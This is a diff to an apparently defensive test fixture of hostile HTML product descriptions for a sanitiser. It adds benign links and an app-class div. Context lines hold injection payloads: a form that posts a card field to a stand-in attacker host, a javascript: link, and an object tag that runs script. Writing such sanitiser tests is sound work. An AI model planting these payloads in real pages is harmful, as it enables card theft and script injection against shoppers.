@@ -51,6 +51,11 @@ export const HOSTILE_DESCRIPTION = [
   '<form action="https://evil.example/"><input name=card><button>Pay</button></form>',
   "<a href=\"javascript:window.__hostile='link'\">Run</a>",
   '<a id="care" href="https://example.com/care" target="_self">Care guide</a>',
+  '<a href="https://example.com/sizes"><b>Size chart</b></a>',
+  '<a href="tel:+15550100">Call the shop</a>',
+  '<a href="/pages/returns">Returns</a>',
+  // The app's own classes: the store's gallery layer and a style rule the app generates.
+  '<div class="store-gallery css-1s4aq0m" id="root">Shop banner</div>',
   "<object data=\"data:text/html,<script>parent.__hostile='object'</script>\"></object>",
 ].join("\n");
 
